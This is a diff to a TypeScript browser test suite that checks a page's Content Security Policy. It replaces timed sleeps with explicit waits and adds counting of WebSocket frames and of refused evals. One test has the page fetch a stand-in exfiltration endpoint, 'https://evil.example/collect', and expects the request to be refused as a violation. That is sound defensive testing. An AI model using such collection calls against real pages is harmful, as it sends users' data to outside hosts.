@@ -6,7 +6,7 @@ import { cpSync, mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync }
 import { tmpdir } from 'node:os'
 import { join } from 'node:path'
 import { fileURLToPath } from 'node:url'
-import { useHarness, type AppPage } from './harness'
+import { until, useHarness, type AppPage } from './harness'
 import { startDevServer } from '../../dev-backend/server'
 import { contentSecurityPolicy } from '../../src/contentPolicy'
 
@@ -75,16 +75,21 @@ describe('the page policy', () => {
       await fetch('https://evil.example/collect').catch((e: unknown) => {
         if (!(e instanceof TypeError)) throw e
       })
-      await new Promise((r) => setTimeout(r, 300))
       return (window as unknown as { __injected?: boolean }).__injected
     })
     assert.equal(ran, undefined)
-    assert.deepEqual((await violations()).sort(), [
+    const refused = [
       'connect-src https://evil.example/collect',
       'frame-src https://evil.example',
       'img-src https://tracker.example/t.gif',
       'script-src-elem inline',
-    ])
+    ]
+    // each refusal is reported in a task of its own
+    await p.page.waitForFunction(
+      (want) => want.every((v) => (window as unknown as { __violations: string[] }).__violations.includes(v)),
+      refused,
+    )
+    assert.deepEqual((await violations()).sort(), refused)
     assert.deepEqual(outside, [])
   })
 
@@ -110,6 +115,24 @@ describe('the page policy', () => {
       const seen: string[] = []
       const failures: string[] = []
       page.on('pageerror', (e) => failures.push(e.message))
+      // the frames the page sends over its sockets, and whether an eval was refused
+      await page.addInitScript(() => {
+        const w = window as unknown as { __framesSent: number; __evalRefused: boolean }
+        w.__framesSent = 0
+        w.__evalRefused = false
+        const send = WebSocket.prototype.send
+        WebSocket.prototype.send = function (this: WebSocket, data) {
+          w.__framesSent++
+          return send.call(this, data)
+        }
+        // as plain handlers: a named function would need the test compiler's helpers, which the page lacks
+        addEventListener('error', (e) => {
+          if (/unsafe-eval/.test(String(e.message))) w.__evalRefused = true
+        })
+        addEventListener('unhandledrejection', (e) => {
+          if (/unsafe-eval/.test(String((e.reason as Error | undefined)?.message ?? e.reason))) w.__evalRefused = true
+        })
+      })
       const opened = new Promise<void>((resolve, reject) => {
         page.on('console', (m) => {
           seen.push(m.text())
@@ -143,8 +166,15 @@ describe('the page policy', () => {
           .catch((e: unknown) => console.info('the stand-in login ended', e))
       }, chunk)
       await opened
-      // the login frame is encoded right after the socket opened
-      await new Promise((r) => setTimeout(r, 1500))
+      // the login frame is encoded right after the socket opened: it goes out, or its eval is refused
+      await page.waitForFunction(() => {
+        const w = window as unknown as { __framesSent: number; __evalRefused: boolean }
+        return w.__framesSent > 0 || w.__evalRefused
+      })
+      // the refusal the page saw reaches the test as a page error
+      if (await page.evaluate(() => (window as unknown as { __evalRefused: boolean }).__evalRefused)) {
+        await until(() => failures.some((e) => /unsafe-eval/.test(e)))
+      }
       return failures.filter((e) => /unsafe-eval/.test(e))
     } finally {
       await context.close()
